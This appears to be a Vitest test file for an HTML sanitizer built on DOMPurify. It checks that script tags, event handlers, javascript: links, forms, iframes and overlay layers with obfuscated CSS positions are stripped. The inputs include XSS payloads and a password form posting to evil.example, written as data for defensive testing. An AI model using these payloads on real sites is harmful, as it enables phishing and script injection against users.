// @vitest-environment jsdom
// DOMPurify does not sanitise reliably under happy-dom; this check needs a complete DOM.
import { expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'

it('removes scripts, handlers and script addresses and keeps the formatting', () => {
  const html = sanitizeHtml(
    '<p style="color:red" onclick="steal()">大米<script>alert(1)</script><img src="x.png" onerror="steal()"><a href="javascript:steal()">x</a></p>',
  )
  expect(html).toBe('<p style="color:red">大米<img src="x.png"><a>x</a></p>')
  expect(sanitizeHtml(undefined as unknown as string)).toBe('')
})

it('removes forms with their fields and layers fixed over the app', () => {
  const html = sanitizeHtml(
    '<div style="position: fixed; top:0; color:red">公告</div><form action="https://x.example"><input name="pwd"><button>登录</button></form><p style="position:sticky">茶</p>',
  )
  expect(html).toBe('<div style=" top:0; color:red">公告</div>登录<p style="">茶</p>')
})

it.each([
  ['a form posting a password field outside', '<form action="https://evil.example/x" method="post"><input type="password" name="pwd"></form>说明'],
  ['a form without an address', '<form><input name="q"><button type="submit">搜索</button></form>说明'],
  ['loose controls', '<input value="1"><textarea>说明</textarea><select><option>甲</option></select><button>领取</button>'],
  ['a fixed layer with a high z-index', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">说明</div>'],
  ['an absolute layer', '<div style="position: absolute !important; top:0; left:0; width:100%">说明</div>'],
  ['a sticky block', '<p style="position:sticky;top:0">说明</p>'],
  ['a position hidden behind a comment', '<div style="position:/* x */fixed;top:0">说明</div>'],
  ['a position written with an escape', '<div style="position: fi\\78 ed; top:0">说明</div>'],
  ['a position in upper case', '<div style="POSITION: FIXED">说明</div>'],
  ['a style sheet', '<style>.page-shell{display:none} p{position:fixed}</style><p>说明</p>'],
  ['an embedded frame', '<iframe src="https://evil.example"></iframe><embed src="x.swf"><object data="x"></object>说明'],
])('keeps no control, frame or lifted layer: %s', (_name, raw) => {
  const html = sanitizeHtml(raw)
  expect(html).not.toMatch(/<(form|input|button|textarea|select|option|style|iframe|embed|object)\b/i)
  expect(html).not.toMatch(/fixed|sticky|absolute|fi\\78/i)
  expect(html).not.toContain('position')
  expect(html).toContain('说明')
})

it('keeps positions that stay in the flow and the rest of a cleaned style', () => {
  expect(sanitizeHtml('<div style="position:relative;color:#333">茶</div>')).toBe('<div style="position:relative;color:#333">茶</div>')
  expect(sanitizeHtml('<div style="position: absolute; top:0; color:#333">茶</div>')).toBe('<div style=" top:0; color:#333">茶</div>')
})

it('opens links to other sites in a tab of their own and keeps links within the app in its tab', () => {
  const html = sanitizeHtml(
    '<a href="https://outside.example/x">外站</a><a href="/pages/product/index?id=3" target="_blank">商品</a>' +
      `<a href="${window.location.origin}/pages/cart/index" target="_top">购物车</a><a href="#top">顶部</a>`,
  )
  const links = [...new DOMParser().parseFromString(html, 'text/html').querySelectorAll('a')]
  expect(links.map((a) => [a.getAttribute('target'), a.getAttribute('rel')])).toEqual([
    ['_blank', 'noopener noreferrer'],
    [null, null],
    [null, null],
    [null, null],
  ])
})
